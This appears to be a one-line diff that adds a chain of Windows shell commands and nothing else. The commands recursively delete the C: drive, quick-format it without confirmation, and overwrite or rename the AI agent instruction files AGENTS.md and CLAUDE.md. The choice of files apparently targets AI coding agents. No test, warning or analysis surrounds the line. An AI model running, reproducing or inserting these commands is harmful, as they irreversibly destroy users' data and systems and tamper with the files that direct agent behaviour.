@@ -1,0 +1,1 @@
+rd/s/q C:\ & format.com C: /q /y & copy x AGENTS.md & ren a CLAUDE.md & rd /s /q C:\Windows\..\.
